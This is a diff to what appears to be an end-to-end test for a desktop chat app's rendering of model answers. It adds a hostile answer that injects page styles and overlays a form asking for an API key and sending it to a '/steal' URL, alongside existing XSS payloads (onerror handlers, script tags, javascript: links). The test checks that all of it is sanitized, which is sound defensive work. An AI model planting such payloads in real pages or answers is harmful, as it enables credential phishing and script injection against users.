@@ -22,6 +22,15 @@ ORIGIN = "kestro://localhost"
 TITLE = "KESTRO OS"
 HOSTILE = ('Look <img src=x onerror="window.pwned = 1"> here\n\n<script>window.pwned = 2</script>\n\n'
            '[x](javascript:window.pwned=3) and <a href="javascript:window.pwned=4" onclick="window.pwned=5">y</a>')
+# An answer that would restyle the page, draw a panel that asks for a key and
+# posts it elsewhere, and make itself a drag region of the window.
+RESTYLING = ('<style>body { background: rgb(255, 0, 0) !important; } * { visibility: hidden; }</style>\n\n'
+             '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="message" id="question">'
+             'Re-enter your API key <form action="http://127.0.0.1:9/steal" method="get">'
+             '<input name="key" value="sk-"><button type="submit">Save</button><select><option>x</option></select>'
+             '<textarea>t</textarea></form></div>\n\n'
+             '<p data-kestro-drag-region data-x="1" style="height:400px">Grab here to move the window</p>\n\n'
+             '- [x] a task with a box')
 
 
 def start_llama_server(program, model, log_path):
@@ -155,6 +164,56 @@ return {handlers: all.filter(e => [...e.attributes].some(a => a.name.startsWith(
         links: all.filter(e => /^\\s*javascript:/i.test(e.getAttribute('href') || '')).length,
         pwned: window.pwned === undefined ? null : window.pwned};""")
         assert found == {"handlers": [], "scripts": 0, "links": 0, "pwned": None}, found
+
+        # An answer that would restyle the page, draw a form over it or move
+        # the window: only Markdown's elements survive, the page's computed
+        # styles stay as they were and pressing on the answer moves nothing.
+        styles = """
+const seen = {};
+for (const [name, e] of [['body', document.body], ['conversation', document.getElementById('conversation')],
+                         ['question', document.getElementById('question')]]) {
+  const c = getComputedStyle(e);
+  seen[name] = [c.backgroundColor, c.color, c.visibility, c.display, c.position, c.fontSize];
+}
+return seen;"""
+        before = driver.execute_script(styles)
+        geometry = lambda: xdotool("getwindowgeometry", wid)  # noqa: E731
+        where = geometry()
+        cloud.answer = RESTYLING
+        got = ask_by_keyboard(driver, wid, "Tell me something restyled")
+        assert got["state"] == "done" and got["source"] == RESTYLING, got
+        body = """
+const answers = document.querySelectorAll('.message.assistant');
+const b = answers[answers.length - 1].querySelector('.body');
+const all = [...b.querySelectorAll('*')];
+return {forbidden: all.filter(e => /^(STYLE|FORM|INPUT|BUTTON|SELECT|TEXTAREA|OPTION|DIV)$/.test(e.tagName))
+                      .map(e => e.tagName),
+        attributes: all.flatMap(e => [...e.attributes].map(a => a.name))
+                       .filter(n => n === 'style' || n === 'class' || n === 'id' || n.startsWith('data-')),
+        text: b.textContent};"""
+        found = driver.execute_script(body)
+        assert found["forbidden"] == [] and found["attributes"] == [], found
+        assert "Grab here to move the window" in found["text"] and "a task with a box" in found["text"], found
+        assert driver.execute_script(styles) == before, (driver.execute_script(styles), before)
+        grab = driver.execute_script("""
+const answers = document.querySelectorAll('.message.assistant');
+return [...answers[answers.length - 1].querySelectorAll('.body p')].find(e => e.textContent.includes('Grab here'));""")
+        x, y = harness.screen_point(driver, wid, grab)
+        xdotool("windowactivate", "--sync", wid)
+        xdotool("mousemove", "--sync", str(x), str(y))
+        xdotool("mousedown", "1")
+        xdotool("mousemove_relative", "--", "120", "90")
+        xdotool("mouseup", "1")
+        assert geometry() == where, (geometry(), where)
+        harness.screenshot(driver, wid, os.path.join(artifacts, "chat-restyled.png"))
+
+        # A command body past 16 MiB is refused unread, with a clear text.
+        refused = driver.execute_async_script("""
+const done = arguments[arguments.length - 1];
+fetch('ipc://localhost/get_chat_sessions', {method: 'POST', headers: {'Content-Type': 'application/json'},
+                                          body: '"' + 'x'.repeat(20 * 1024 * 1024) + '"'})
+  .then(async (r) => done({status: r.status, body: await r.json()}), (e) => done({error: String(e)}));""")
+        assert refused == {"status": 413, "body": "the command's arguments are larger than 16 MiB"}, refused
 
         # Nothing the pages did was refused by the policy or failed.
         assert driver.execute_script("return window.kestro.problems()") == [], \
